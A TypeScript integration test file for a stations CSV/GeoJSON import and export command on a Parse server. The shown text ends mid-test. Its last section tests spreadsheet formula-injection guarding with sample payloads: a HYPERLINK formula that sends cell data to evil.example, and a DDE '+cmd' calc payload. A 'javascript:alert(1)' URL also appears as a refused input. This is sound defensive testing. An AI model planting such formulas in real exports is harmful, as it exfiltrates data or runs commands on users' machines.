// `stations import` and `stations export` against the real server: bad rows
// refused with where and why, nothing written unless every row passes, dry
// runs, updates by objectId, and an export that imports back unchanged.
// Stations made here have ids or names starting with "ioT" and are removed
// after each test; the demo stations are only read and imported back as they are.
import { execFile } from 'node:child_process';
import { createReadStream, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join, relative } from 'node:path';
import { afterAll, afterEach, describe, expect, it } from 'vitest';
import { REPO_DIR, SERVER_DIR } from '../lib/config.mjs';
import { csvRecord, readCsv } from '../lib/csv.mjs';
import { exportStations, run as runExport } from '../lib/export.mjs';
import { importStations, run as runImport, type ImportProblem } from '../lib/import.mjs';
import { CSV_COLUMNS } from '../lib/station-forms.mjs';
import { APP_ID, MASTER_KEY, PARSE_URL, type Json, type StationJson, allStations, call, find } from './parse-rest';

/**
 * Passed to import and export as their connection. Tests that need a different key spread this
 * object into a new one, so the shared settings stay as they are.
 */
const settings = { serverUrl: PARSE_URL, appId: APP_ID, masterKey: MASTER_KEY };
/**
 * The folder is made when the module loads and is shared by the tests, so a file name used twice
 * overwrites the earlier file. It goes only after the last test, not after each one.
 */
const dir = mkdtempSync(join(tmpdir(), 'stations-io-'));
afterAll(() => rmSync(dir, { recursive: true, force: true }));

/** Stations of these tests: id or name starting with "ioT". */
async function ownStations(): Promise<StationJson[]> {
  // Both patterns are anchored with ^, so a station with "ioT" in the middle of its name is left
  // alone. The name has to be searched too, because rows imported without an objectId get an id
  // the test does not choose.
  const where = JSON.stringify({ $or: [{ objectId: { $regex: '^ioT' } }, { name: { $regex: '^ioT' } }] });
  // The order by objectId is relied on by tests that take the result apart as [one, two] or [one,
  // nine]. The master key is needed to see stations with isAvailableOnApp false as well.
  return find<StationJson>('Place', { where, order: 'objectId' }, 'master');
}

afterEach(async () => {
  // ids only, a page at a time: some tests store a thousand long stations
  const where = JSON.stringify({ $or: [{ objectId: { $regex: '^ioT' } }, { name: { $regex: '^ioT' } }] });
  for (;;) {
    const ids = (await find<{ objectId: string }>('Place', { where, keys: 'objectId' }, 'master')).map(
      (s) => s.objectId,
    );
    if (ids.length === 0) break;
    const requests = ids.map((id) => ({
      method: 'DELETE',
      path: `${new URL(PARSE_URL).pathname}/classes/Place/${id}`,
    }));
    const { status, json } = await call('POST', '/batch', { as: 'master', body: { requests } });
    expect(status, JSON.stringify(json)).toBe(200);
  }
});

/**
 * Stores a station through the REST API rather than through an import, so the starting state of a
 * test does not depend on the code it checks.
 */
async function create(station: Json): Promise<void> {
  const { status, json } = await call('POST', '/classes/Place', { as: 'master', body: station });
  // The second argument is the failure message: when the server refuses the station, its answer is
  // shown beside the status.
  expect(status, JSON.stringify(json)).toBe(201);
}

const file = (name: string, text: string) => {
  const path = join(dir, name);
  writeFileSync(path, text);
  return path;
};

/** A sound row of the CSV form, by column name, with `changes` over it. */
function csvCellsOf(changes: Record<string, string | null> = {}): (string | null)[] {
  // `changes` is spread last so that it wins over the sound values; a null there empties the cell.
  const row: Record<string, string | null> = {
    name: 'ioT station',
    type: 'bar',
    latitude: '48.85',
    longitude: '2.35',
    hasWifi: 'true',
    isAvailableOnApp: 'true',
    ...changes,
  };
  // The cells follow CSV_COLUMNS, not the order of the keys above. A column without a value
  // becomes null, while an empty text is kept. A key that is not a column is dropped silently, so
  // a misspelt one in `changes` leaves the row sound.
  return CSV_COLUMNS.map((c) => row[c] ?? null);
}
const csvFile = (name: string, rows: (string | null)[][], header: readonly string[] = CSV_COLUMNS) =>
  file(name, [header, ...rows].map((r) => csvRecord(r)).join(''));

/**
 * GeoJSON puts longitude first: the default is longitude 2.35, latitude 48.85, the same place as
 * the CSV row. `coordinates` is unknown so that a test can pass texts or numbers out of range.
 */
function feature(properties: Json = {}, coordinates: unknown = [2.35, 48.85]): Json {
  return {
    type: 'Feature',
    geometry: { type: 'Point', coordinates },
    properties: { name: 'ioT station', type: 'shop', isAvailableOnApp: true, ...properties },
  };
}
/** A FeatureCollection with feature i on line i + 2. */
const geojsonFile = (name: string, features: unknown[]) =>
  file(
    name,
    `{"type": "FeatureCollection", "features": [\n${features.map((f) => JSON.stringify(f)).join(',\n')}\n]}\n`,
  );

/** Members only: what an import or export carries (not createdAt, updatedAt, ACL). */
// Parse's own fields, and the search field the server derives from the members
const NOT_MEMBERS = ['createdAt', 'updatedAt', 'ACL', 'searchText'];

function members(station: Json): Json {
  return Object.fromEntries(Object.entries(station).filter(([k]) => !NOT_MEMBERS.includes(k)));
}

describe('stations import refuses bad rows', () => {
  // [cells changed from a sound row, member, what the reason says]
  const badCsv: [Record<string, string | null>, string, string][] = [
    [{ type: 'spa' }, 'type', 'type must be one of restaurant, bar, shop, hotel, beauty, other'],
    [{ latitude: '200' }, 'location.latitude', 'location.latitude must be a number between -90 and 90'],
    [{ longitude: 'east' }, 'location.longitude', 'longitude must be a number, not "east"'],
    [{ latitude: null, longitude: null }, 'location', 'location is required'],
    [{ webSite: 'javascript:alert(1)' }, 'webSite', 'webSite must be an http or https address'],
    [{ images: '[]' }, 'images', 'images must not be empty'],
    [{ images: '["ftp://pictures.example/a.png"]' }, 'images[0]', 'images[0] must be an http or https address'],
    [{ postalCode: '75001.5' }, 'postalCode', 'postalCode must be a whole number'],
    [{ postalCode: '75 001' }, 'postalCode', 'postalCode must be a number, not "75 001"'],
    [{ hasWifi: 'oui' }, 'hasWifi', 'hasWifi must be true or false, not "oui"'],
    [{ isAvailableOnApp: '1' }, 'isAvailableOnApp', 'isAvailableOnApp must be true or false'],
    [{ schedule: '"Monday: 9-18"' }, 'schedule', 'schedule must be a list of texts'],
    [{ schedule: '[Monday]' }, 'schedule', 'schedule must be a list in JSON'],
    [
      { periods: '[{"open":{"day":8,"time":"0900"},"close":{"day":1,"time":"1800"}}]' },
      'periods[0].open.day',
      'periods[0].open.day must be a whole number from 1 (Monday) to 7 (Sunday)',
    ],
    [
      { periods: '[{"open":{"day":1,"time":"9h00"},"close":{"day":1,"time":"1800"}}]' },
      'periods[0].open.time',
      'periods[0].open.time must be a time of day',
    ],
    [{ objectId: 'ioT/1' }, 'objectId', 'objectId must be 1 to 64 letters, digits, "_" or "-"'],
  ];

  // The bad rows share one file, which shows that checking goes on after the first failure. Each
  // entry of badCsv must break exactly one thing: the problems are compared as one list, and a
  // second problem from the same row would shift the rest.
  it('lists each bad CSV row with its line, member and reason, and writes none of the file', async () => {
    // line 2 holds a sound row over two lines: the bad ones start on line 4
    const rows = [csvCellsOf({ description: 'two\nlines' }), ...badCsv.map(([changes]) => csvCellsOf(changes))];
    const path = csvFile('bad.csv', rows);
    const result = await importStations(settings, path);
    expect(result.problems).toEqual(
      badCsv.map(([, member, message], i) => ({ line: 4 + i, member, message: expect.stringContaining(message) })),
    );
    // `rows` counts records, not lines: the sound row over two lines adds one.
    expect(result).toMatchObject({ rows: badCsv.length + 1, badRows: badCsv.length, written: false, created: 0 });
    expect(await ownStations()).toEqual([]);
  });

  it('prints where and why, and ends with status 1', async () => {
    const path = csvFile('bad-run.csv', [csvCellsOf(), csvCellsOf({ type: 'spa', latitude: '-91' })]);
    const printed: string[] = [];
    // The command's run function is called in this process, with both outputs going to one array,
    // so the order between out and err lines can be checked.
    const status = await runImport([path], {
      config: settings,
      out: (l) => printed.push(l),
      err: (l) => printed.push(l),
    });
    expect(status).toBe(1);
    // The first printed line is skipped; this test does not say what it holds.
    expect(printed.slice(1)).toEqual([
      'line 3: type must be one of restaurant, bar, shop, hotel, beauty, other',
      'line 3: location.latitude must be a number between -90 and 90',
      '2 problems in 1 of 2 rows: nothing written',
    ]);
    expect(await ownStations()).toEqual([]);
  });

  // JSON has types of its own, so texts that a CSV cell must use are refused here: postalCode
  // '75001' and hasWifi 'true' are sound in a CSV file but not as properties.
  const badFeatures: [unknown, string, string][] = [
    [feature({ type: 'spa' }), 'type', 'type must be one of'],
    [feature({}, [200, 48]), 'location.longitude', 'location.longitude must be a number between -180 and 180'],
    [feature({}, ['2.35', 48]), 'location.longitude', 'location.longitude must be a number'],
    [{ ...feature(), geometry: null }, 'location', 'location is required'],
    [{ ...feature(), geometry: { type: 'Polygon', coordinates: [] } }, 'location', 'must be a Point'],
    [feature({ postalCode: '75001' }), 'postalCode', 'postalCode must be a whole number'],
    [feature({ images: [] }), 'images', 'images must not be empty'],
    [feature({ hasWifi: 'true' }), 'hasWifi', 'hasWifi must be true or false'],
    [feature({ colour: 'red' }), 'colour', 'unknown member "colour"'],
    [feature({ latitude: 48 }), 'latitude', "latitude is the feature's geometry"],
    [{ type: 'Point', coordinates: [0, 0] }, '(feature)', 'a feature must be an object with "type": "Feature"'],
  ];

  it('lists each bad GeoJSON feature with its index, member and reason, and writes none', async () => {
    // A sound feature takes index 0, so bad feature i has index 1 + i.
    const path = geojsonFile('bad.geojson', [feature(), ...badFeatures.map(([f]) => f)]);
    const result = await importStations(settings, path);
    expect(result.problems.map(({ index, member, message }) => ({ index, member, message }))).toEqual(
      badFeatures.map(([, member, message], i) => ({
        index: 1 + i,
        member,
        message: expect.stringContaining(message),
      })),
    );
    // and the line each feature starts on, for finding it in the file
    for (const problem of result.problems) expect(problem.line).toBe((problem.index ?? 0) + 2);
    expect(await ownStations()).toEqual([]);
  });

  it.each<[string, string, Partial<ImportProblem>]>([
    ['unknown.csv', 'name,colour,latitude,longitude\nioT a,red,1,2\n', { line: 1, member: 'colour' }],
    ['repeated.csv', 'name,name,latitude,longitude\nioT a,b,1,2\n', { line: 1, member: 'name' }],
    ['broken.csv', 'name,latitude,longitude\nioT a,1,2\n"ioT b,1,2\n', { line: 3, member: '(file)' }],
    ['empty.csv', '', { member: '(file)' }],
    ['not-a-collection.geojson', JSON.stringify({ type: 'Feature', features: [feature()] }), { member: '(file)' }],
    ['broken.json', '{"type": "FeatureCollection", "features": [\n{"type": "Feature",}]}', { line: 2 }],
  ])('refuses %s as a whole', async (name, text, where) => {
    const result = await importStations(settings, file(name, text));
    expect(result.problems).toHaveLength(1);
    expect(result.problems[0]).toMatchObject(where);
    expect(result.written).toBe(false);
    expect(await ownStations()).toEqual([]);
  });

  it('refuses two rows for one station', async () => {
    const path = csvFile('twice.csv', [csvCellsOf({ objectId: 'ioT1' }), csvCellsOf({ objectId: 'ioT1' })]);
    const result = await importStations(settings, path);
    expect(result.problems).toEqual([{ line: 3, member: 'objectId', message: 'objectId ioT1 is also on line 2' }]);
    const features = geojsonFile('twice.geojson', [
      feature({ objectId: 'ioT1' }),
      feature(),
      feature({ objectId: 'ioT1' }),
    ]);
    expect((await importStations(settings, features)).problems).toEqual([
      { index: 2, line: 4, member: 'objectId', message: 'objectId ioT1 is also on feature 0' },
    ]);
    expect(await ownStations()).toEqual([]);
  });
});

describe('stations import writes all or nothing', () => {
  // Two digits, so that sorting as text gives "ioT 00" to "ioT 44" in the order made here; the
  // comparison after the import relies on it.
  const names = Array.from({ length: 45 }, (_, i) => `ioT ${String(i).padStart(2, '0')}`);

  it.each(['csv', 'geojson'])('writes nothing of a %s file with one bad row among good ones', async (form) => {
    const good = (name: string) => (form === 'csv' ? csvCellsOf({ name }) : feature({ name }));
    // Latitude 95 in both forms; in the feature it is the second coordinate.
    const bad =
      form === 'csv' ? csvCellsOf({ name: 'ioT bad', latitude: '95' }) : feature({ name: 'ioT bad' }, [2, 95]);
    const rows = names.map(good);
    // Thirty good rows come first, so the bad one has index 30 and, counting rows in tens, opens
    // the fourth group. An import that wrote as it checked would already have stored stations by
    // then.
    const withBad = [...rows.slice(0, 30), bad, ...rows.slice(30)];
    const write = (name: string, list: unknown[]) =>
      form === 'csv' ? csvFile(`${name}.csv`, list as (string | null)[][]) : geojsonFile(`${name}.geojson`, list);
    // small chunks: the bad row lies in the third of five
    const options = { chunkRows: 10, concurrency: 2 };

    const refused = await importStations(settings, write('one-bad', withBad), options);
    expect(refused.problems).toEqual([
      expect.objectContaining(form === 'csv' ? { line: 32 } : { index: 30, member: 'location.latitude' }),
    ]);
    expect(await ownStations()).toEqual([]);

    // The same rows and options without the bad one: this shows that the refusal came from that
    // row alone.
    const written = await importStations(settings, write('all-good', rows), options);
    expect(written).toMatchObject({ problemCount: 0, written: true, created: names.length, failures: [] });
    expect((await ownStations()).map((s) => s.name).sort()).toEqual(names);
  });

  it('lists the rows the server did not write, and ends with status 1', async () => {
    // a key the server refuses: the rows, all new, are checked without asking it
    const wrongKey = { ...settings, masterKey: 'not-the-master-key' };
    const path = csvFile('refused.csv', [csvCellsOf({ name: 'ioT a' }), csvCellsOf({ name: 'ioT b' })]);
    const printed: string[] = [];
    const status = await runImport([path], {
      config: wrongKey,
      out: (l) => printed.push(l),
      err: (l) => printed.push(l),
    });
    expect(status).toBe(1);
    expect(printed.slice(1)).toEqual([
      expect.stringMatching(/^line 2: POST \/batch failed \(403\): .* \(rows to line 3\)$/),
      expect.stringMatching(/^write failed after 0 created, 0 updated, 0 unchanged; the rows above were not written/),
    ]);
    expect(await ownStations()).toEqual([]);
  });

  it('checks and reports on a dry run, and writes nothing', async () => {
    await create({ objectId: 'ioT1', name: 'ioT one', location: { __type: 'GeoPoint', latitude: 1, longitude: 2 } });
    // The copy keeps updatedAt, so the comparison at the end would also reveal a write that left
    // the same values.
    const before = await ownStations();
    // One row for each case: ioT1 is stored, so it counts as an update; the row without an id and
    // the one with the unknown id ioT2 count as creations. That gives 2 to create and 1 to update.
    const path = csvFile('dry.csv', [
      csvCellsOf({ objectId: 'ioT1', name: 'ioT one renamed' }),
      csvCellsOf({ name: 'ioT new a' }),
      csvCellsOf({ objectId: 'ioT2', name: 'ioT new b' }),
    ]);
    const printed: string[] = [];
    const status = await runImport([path, '--dry-run'], {
      config: settings,
      out: (l) => printed.push(l),
      err: (l) => printed.push(l),
    });
    expect(status).toBe(0);
    expect(printed.at(-1)).toMatch(/^3 rows sound: 2 to create, 1 to update, 0 unchanged; dry run, nothing written/);
    expect(await ownStations()).toEqual(before);
  });
});

describe('stations import updates by objectId', () => {
  const stored = {
    objectId: 'ioT1',
    name: 'ioT one',
    city: 'Paris',
    discount: 'A coffee',
    postalCode: 75001,
    type: 'bar',
    location: { __type: 'GeoPoint', latitude: 48.1, longitude: 2.1 },
    isAvailableOnApp: true,
  };

  it('sets the members a CSV row gives, removes those it leaves empty and keeps those it has no column for', async () => {
    await create(stored);
    await create({ ...stored, objectId: 'ioT2', name: 'ioT two' });
    // Taken from ioT1, first in the order by objectId. Finding the same date after the import
    // shows that the station was updated in place, not deleted and made again.
    const [createdAt] = (await ownStations()).map((s) => s.createdAt);
    // Written by hand because csvFile puts a full header by default, and the point here is what
    // happens to members without a column, such as city.
    const path = file(
      'update.csv',
      'objectId,name,discount,hasWifi\n' + 'ioT1,ioT one renamed,,true\n' + 'ioT2,ioT two,A coffee,\n',
    );
    const result = await importStations(settings, path);
    // The row of ioT2 repeats its stored name and discount, and its empty hasWifi removes nothing
    // since none is stored, so it counts as unchanged. Only ioT1 is written.
    expect(result).toMatchObject({ problemCount: 0, created: 0, updated: 1, unchanged: 1 });
    const [one, two] = await ownStations();
    expect(members(one as Json)).toEqual({ ...without(stored, 'discount'), name: 'ioT one renamed', hasWifi: true });
    expect(one?.createdAt).toBe(createdAt);
    expect(members(two as Json)).toEqual({ ...stored, objectId: 'ioT2', name: 'ioT two' });
  });

  it('sets the properties a feature gives, removes the null ones, and creates a station for an id not stored', async () => {
    await create(stored);
    // The first feature gives neither name nor type, and both must stay as stored; only the
    // explicit null removes city. Its coordinates [3, 47] become longitude 3, latitude 47.
    const path = geojsonFile('update.geojson', [
      {
        type: 'Feature',
        geometry: { type: 'Point', coordinates: [3, 47] },
        properties: { objectId: 'ioT1', city: null },
      },
      feature({ objectId: 'ioT9', name: 'ioT nine' }),
    ]);
    const result = await importStations(settings, path);
    expect(result).toMatchObject({ problemCount: 0, created: 1, updated: 1 });
    const [one, nine] = await ownStations();
    expect(members(one as Json)).toEqual({
      ...without(stored, 'city'),
      location: { __type: 'GeoPoint', latitude: 47, longitude: 3 },
    });
    expect(nine).toMatchObject({ objectId: 'ioT9', name: 'ioT nine', type: 'shop' });
  });

  it('checks a row with the stored members it keeps', async () => {
    // ioT1 is stored, with a position: only its kind is wrong; ioT1x is new and has none
    await create(stored);
    // The id ioT1x begins with ioT1, so matching stored stations by the start of the id would
    // wrongly lend it a position and hide the second problem.
    const path = file('keeps.csv', 'objectId,type\nioT1,spa\nioT1x,bar\n');
    const result = await importStations(settings, path);
    expect(result.problems).toEqual([
      { line: 2, member: 'type', message: expect.stringContaining('type must be one of') },
      { line: 3, member: 'location', message: 'location is required' },
    ]);
  });
});

/**
 * Builds a new record, so `stored`, shared by several tests, is not changed.
 */
function without(record: Json, key: string): Json {
  return Object.fromEntries(Object.entries(record).filter(([k]) => k !== key));
}

describe('stations export', () => {
  const awkward: Json[] = [
    {
      objectId: 'ioT1',
      name: 'ioT "Chez Lulu", bar',
      description: 'Two lines,\nand a "quote"',
      addressL1: ' 3 rue du Four ',
      addressL2: '',
      postalCode: 75006,
      city: 'Paris — 6ᵉ',
      phoneNumber: '+33 1 00 00 00 00',
      webSite: 'https://lulu.example/?a=1&b=2',
      hasWifi: false,
      type: 'restaurant',
      location: { __type: 'GeoPoint', latitude: 48.853123456789, longitude: -2.35e-7 },
      images: ['https://pictures.example/a,b.png', 'https://pictures.example/"c".png'],
      schedule: ['Monday: 9:00 – 18:00', 'Tuesday: closed'],
      periods: [{ open: { day: 1, time: '0900' }, close: { day: 2, time: '0100' } }],
      isAvailableOnApp: true,
    },
    {
      objectId: 'ioT2',
      name: 'ioT hidden',
      location: { __type: 'GeoPoint', latitude: -33.9, longitude: 151.2 },
      isAvailableOnApp: false,
    },
    { objectId: 'ioT3', name: 'ioT bare', location: { __type: 'GeoPoint', latitude: 0, longitude: 0 } },
  ];

  it.each(['stations.csv', 'stations.geojson'])('writes %s that imports back unchanged', async (name) => {
    for (const station of awkward) await create(station);
    const before = await allStations();
    expect(before.length).toBeGreaterThan(awkward.length);
    const path = join(dir, name);
    const exported = await exportStations(settings, path, { pageSize: 7 });
    expect(exported.count).toBe(before.length);
    // the search field is the server's own, derived from the members: not written out
    expect(readFileSync(path, 'utf8')).not.toContain('searchText');

    // imported as it is: nothing to write
    const again = await importStations(settings, path);
    expect(again).toMatchObject({ problemCount: 0, created: 0, updated: 0, unchanged: before.length });
    expect(await allStations()).toEqual(before);

    // removed, changed: the import brings them back as exported, the others untouched
    await call('DELETE', '/classes/Place/ioT1', { as: 'master' });
    await call('PUT', '/classes/Place/ioT2', { as: 'master', body: { name: 'ioT renamed', discount: 'new' } });
    const back = await importStations(settings, path, { chunkRows: 20 });
    expect(back).toMatchObject({ problemCount: 0, created: 1, updated: 1, unchanged: before.length - 2 });
    const after = await allStations();
    expect(after.map(members)).toEqual(before.map(members));
    // and derived again from them
    expect(after.map((s) => s.searchText)).toEqual(before.map((s) => s.searchText));
    const untouched = (list: StationJson[]) => list.filter((s) => !['ioT1', 'ioT2'].includes(s.objectId));
    expect(untouched(after)).toEqual(untouched(before));
    // a hidden station stays hidden from the app
    expect((await call('GET', '/classes/Place/ioT2')).status).toBe(404);

    // and exported again, the same file
    const second = join(dir, `again-${name}`);
    await exportStations(settings, second);
    expect(readFileSync(second, 'utf8')).toBe(readFileSync(path, 'utf8'));
  });
});

describe('the stations command', () => {
  /** Runs `npm run stations -- ARGS` at the root, or `node server/stations.mjs ARGS`. */
  function stations(args: string[], { npm = false } = {}) {
    // The test server's values come after process.env, so they win over settings of the same names
    // in the developer's environment.
    const env = { ...process.env, PARSE_MASTER_KEY: MASTER_KEY, PARSE_SERVER_URL: PARSE_URL, PARSE_APP_ID: APP_ID };
    // The bare -- makes npm hand the rest to the script, and --silent keeps npm's own lines out of
    // stdout, which is matched from its first character.
    const [command, argv] = npm
      ? ['npm', ['run', '--silent', 'stations', '--', ...args]]
      : [process.execPath, [join(SERVER_DIR, 'stations.mjs'), ...args]];
    return new Promise<{ status: number | null; stdout: string; stderr: string }>((done) => {
      // Never rejects: a command that ends with status 2 arrives here as an error with code 2 and
      // is resolved as such. When the code is not a number, as for a program that cannot be
      // started or one ended by a signal, the status is null.
      execFile(command, argv, { cwd: REPO_DIR, env }, (error, stdout, stderr) =>
        done({ status: error ? (typeof error.code === 'number' ? error.code : null) : 0, stdout, stderr }),
      );
    });
  }

  it('exports, checks on a dry run, imports, and refuses a bad file with status 1', async () => {
    await create({ objectId: 'ioT1', name: 'ioT one', location: { __type: 'GeoPoint', latitude: 1, longitude: 2 } });
    const path = join(dir, 'cli.csv');
    // a name relative to where the command is typed (the root), which npm leaves for server/
    const exported = await stations(['export', relative(REPO_DIR, path)], { npm: true });
    expect(exported.stderr).toBe('');
    expect(exported.stdout).toMatch(/^\d+ stations written to .*cli\.csv \(CSV, /);
    expect(exported.status).toBe(0);

    // Changes one name in the exported file and nothing else, so the dry run and the real import
    // must both count a single update and leave the rest unchanged.
    writeFileSync(path, readFileSync(path, 'utf8').replace('ioT one', 'ioT one renamed'));
    const dry = await stations(['import', path, '--dry-run']);
    expect(dry.stdout).toMatch(/rows sound: 0 to create, 1 to update, \d+ unchanged; dry run, nothing written/);
    expect(dry.status).toBe(0);
    // Read between the two runs: the dry run has announced the update, but the stored name must
    // still be the old one.
    expect((await ownStations())[0]?.name).toBe('ioT one');

    const done = await stations(['import', path]);
    expect(done.stdout).toMatch(/rows written: 0 created, 1 updated, \d+ unchanged/);
    expect(done.status).toBe(0);
    expect((await ownStations())[0]?.name).toBe('ioT one renamed');

    const bad = csvFile('cli-bad.csv', [csvCellsOf({ type: 'spa' })]);
    const refused = await stations(['import', bad]);
    expect(refused.stdout).toContain('line 2: type must be one of');
    expect(refused.status).toBe(1);
  });

  it.each([
    [['import'], 'one file expected'],
    [['import', 'stations.txt'], 'the name must end in .csv, .geojson or .json'],
    [['import', 'a.csv', '--force'], 'unknown option --force'],
    [['import', '/nowhere/a.csv'], 'no such file'],
    [['export', 'a.csv', 'b.csv'], 'one file expected'],
    [['export', '/nowhere/a.geojson'], 'cannot be written (ENOENT)'],
    [['export', 'a.geojson', '--keep-formulas'], '--keep-formulas is for CSV files'],
  ])('answers %j with status 2', async (args, message) => {
    const { status, stderr } = await stations(args);
    expect(stderr).toContain(message);
    expect(status).toBe(2);
  });
});

/** `stations import ARGS` in this process: its exit status and every line it printed. */
async function importCommand(args: string[], config = settings): Promise<{ status: number; printed: string[] }> {
  const printed: string[] = [];
  const status = await runImport(args, { config, out: (l) => printed.push(l), err: (l) => printed.push(l) });
  return { status, printed };
}

/** How many stations of these tests are stored (ids only). */
async function ownCount(): Promise<number> {
  const where = JSON.stringify({ $or: [{ objectId: { $regex: '^ioT' } }, { name: { $regex: '^ioT' } }] });
  const { json } = await call('GET', `/classes/Place?${new URLSearchParams({ where, count: '1', limit: '0' })}`, {
    as: 'master',
  });
  return json.count as number;
}

describe("stations import applies the server's checks of a request before writing any", () => {
  const deep = (levels: number): unknown => (levels === 0 ? 1 : { x: deep(levels - 1) });
  // [what is wrong, the cells of the last row, member, what the reason says]
  const cases: [string, Record<string, string>, string, string][] = [
    ['a NUL in a text', { description: 'ioT \u0000 nul' }, 'description', 'texts may not hold a NUL character'],
    [
      'a period nested deeper than a request may be',
      { periods: JSON.stringify([{ open: { day: 1, time: '0900', x: deep(120) }, close: { day: 1, time: '1800' } }]) },
      'periods',
      'periods nests too deep: a request may nest 100 levels',
    ],
    [
      // 7 million characters of 3 bytes each: under the cap of a cell, over the server's body limit
      'a row whose write is larger than the server reads',
      { description: '€'.repeat(7_000_000) },
      '(row)',
      'the row is too large to send: its write is 20.03 MB, the server reads at most 20 MB a request',
    ],
  ];

  it.each(cases)('refuses %s in row 600 of 600, on the dry run too', async (_, cells, member, message) => {
    const rows = Array.from({ length: 599 }, (_, i) => csvCellsOf({ name: `ioT ${i}` }));
    const path = csvFile('server-checks.csv', [...rows, csvCellsOf({ name: 'ioT last', ...cells })]);
    for (const dryRun of [true, false]) {
      const result = await importStations(settings, path, { dryRun });
      expect(result.problems).toEqual([{ line: 601, member, message: expect.stringContaining(message) }]);
      expect(result).toMatchObject({ rows: 600, badRows: 1, written: false, created: 0 });
    }
    expect(await ownCount()).toBe(0);
  });

  it('sends long rows in batches that fit in the body limit: 1,000 rows, the last 500 with 45 KB descriptions', async () => {
    const long = 'x'.repeat(45 * 1024);
    const rows = Array.from({ length: 1000 }, (_, i) =>
      csvCellsOf({ name: `ioT long ${i}`, ...(i >= 500 ? { description: long } : {}) }),
    );
    const path = csvFile('long-rows.csv', rows);
    const dry = await importCommand([path, '--dry-run']);
    expect(dry.printed.at(-1)).toMatch(/^1000 rows sound: 1000 to create/);
    const { status, printed } = await importCommand([path]);
    expect(printed.at(-1)).toMatch(/^1000 rows written: 1000 created, 0 updated, 0 unchanged/);
    expect(status).toBe(0);
    expect(await ownCount()).toBe(1000);
  });
});

describe('stations import reads a file in its encoding', () => {
  const bytesFile = (name: string, ...parts: (string | number[])[]) => {
    const path = join(dir, name);
    writeFileSync(path, Buffer.concat(parts.map((p) => (typeof p === 'string' ? Buffer.from(p) : Buffer.from(p)))));
    return path;
  };
  // "ioT Café €" as a Western code page writes it: é is 0xE9, € is 0x80 in windows-1252
  const western = () =>
    bytesFile('western.csv', 'name,latitude,longitude\nioT Caf', [0xe9, 0x20, 0x80], ',48.85,2.35\n');

  it('refuses a CSV file that is not UTF-8 with the line and byte, on the dry run too', async () => {
    const path = western();
    for (const args of [[path, '--dry-run'], [path]]) {
      const { status, printed } = await importCommand(args);
      expect(printed.slice(1)).toEqual([
        'line 2: not UTF-8: line 2, byte 0xE9 (byte 32 of the file); save it as UTF-8, ' +
          'or give its encoding (--encoding latin1, windows-1252, iso-8859-15)',
        '1 problem: nothing written',
      ]);
      expect(status).toBe(1);
    }
    expect(await ownCount()).toBe(0);
  });

  it.each([
    ['windows-1252', 'ioT Café €'],
    ['cp1252', 'ioT Café €'],
    ['latin1', 'ioT Café \u0080'],
  ])('reads it with --encoding %s', async (encoding, name) => {
    const { status, printed } = await importCommand([western(), '--encoding', encoding]);
    expect(printed.at(-1)).toMatch(/^1 rows written: 1 created/);
    expect(status).toBe(0);
    expect((await ownStations()).map((s) => s.name)).toEqual([name]);
  });

  it('refuses a GeoJSON file that is not UTF-8, and --encoding for one', async () => {
    const path = bytesFile(
      'western.geojson',
      '{"type":"FeatureCollection","features":[\n{"type":"Feature","geometry":{"type":"Point","coordinates":[2,48]},' +
        '"properties":{"name":"ioT Caf',
      [0xe9],
      '"}}]}',
    );
    const result = await importStations(settings, path);
    expect(result.problems).toEqual([
      { line: 2, member: '(file)', message: expect.stringMatching(/^not UTF-8: line 2, byte 0xE9 .*save it as UTF-8/) },
    ]);
    const declared = await importCommand([path, '--encoding', 'latin1']);
    expect(declared.printed).toContain('--encoding is for CSV files: GeoJSON is UTF-8');
    expect(declared.status).toBe(2);
  });

  it.each([
    [['--encoding', 'ebcdic'], 'unknown encoding "ebcdic"'],
    [['--encoding'], '--encoding needs a name'],
  ])('answers %j with status 2', async (args, message) => {
    const { status, printed } = await importCommand([western(), ...args]);
    expect(printed[0]).toContain(message);
    expect(status).toBe(2);
  });
});

describe('stations import caps the size of a CSV cell and of a row', () => {
  it('reports a cell over 8 MB and a row over 16 MB with their lines, and checks the rows after them', async () => {
    const path = csvFile('huge.csv', [
      csvCellsOf({ name: 'ioT fine' }),
      csvCellsOf({ name: 'ioT huge cell', description: 'x'.repeat(9 * 1024 * 1024) }),
      csvCellsOf({
        name: 'ioT huge row',
        description: 'x'.repeat(6 * 1024 * 1024),
        presentation: 'y'.repeat(6 * 1024 * 1024),
        discount: 'z'.repeat(6 * 1024 * 1024),
      }),
      csvCellsOf({ name: 'ioT bad', type: 'spa' }),
    ]);
    const result = await importStations(settings, path, { dryRun: true });
    expect(result.problems).toEqual([
      {
        line: 3,
        member: '(row)',
        message: 'the cell of column description is larger than 8 MB, the largest a cell may be',
      },
      { line: 4, member: '(row)', message: 'the row is larger than 16 MB, the largest a row may be' },
      { line: 5, member: 'type', message: expect.stringContaining('type must be one of') },
    ]);
    expect(result).toMatchObject({ rows: 4, badRows: 3 });
  });
});

describe('stations export keeps spreadsheets from running formulas', () => {
  const formulas = {
    objectId: 'ioTf1',
    name: 'ioT=HYPERLINK',
    description: '=HYPERLINK("https://evil.example/?"&A1,"Click")',
    discount: '@SUM(1+1)',
    addressL1: '-A1+B1',
    addressL2: '\tcmd',
    city: '\rParis',
    phoneNumber: '+33 1 00 00 00 00',
    presentation: "+cmd|' /C calc'!A0",
    googleId: "'=already marked",
    location: { __type: 'GeoPoint', latitude: -48.85, longitude: -2.35 },
    isAvailableOnApp: false,
  };
  // the cells of the row a CSV export writes for it, guarded and kept
  const guarded = {
    description: `'${formulas.description}`,
    discount: "'@SUM(1+1)",
    addressL1: "'-A1+B1",
    addressL2: "'\tcmd",
    city: "'\rParis",
    phoneNumber: "'+33 1 00 00 00 00",
    presentation: `'${formulas.presentation}`,
    googleId: "''=already marked",
    latitude: '-48.85',
    longitude: '-2.35',
  };
  const plain = { objectId: 'ioTf2', name: 'ioT -5', discount: '-5', phoneNumber: '+33100000000', city: "'quoted'" };

  async function rowOf(path: string, id: string): Promise<Record<string, string>> {
    let header: string[] = [];
    for await (const { cells } of readCsv(createReadStream(path, 'utf8'))) {
      if (header.length === 0) header = cells;
      else if (cells[0] === id) return Object.fromEntries(header.map((c, i) => [c, cells[i] ?? '']));
    }
    throw new Error(`${id} is not in ${path}`);
  }

  it('marks a cell a spreadsheet would run, leaves numbers, and reads the file back unchanged', async () => {
    await create(formulas);
    await create({ ...plain, location: { __type: 'GeoPoint', latitude: 1, longitude: -0.5 } });
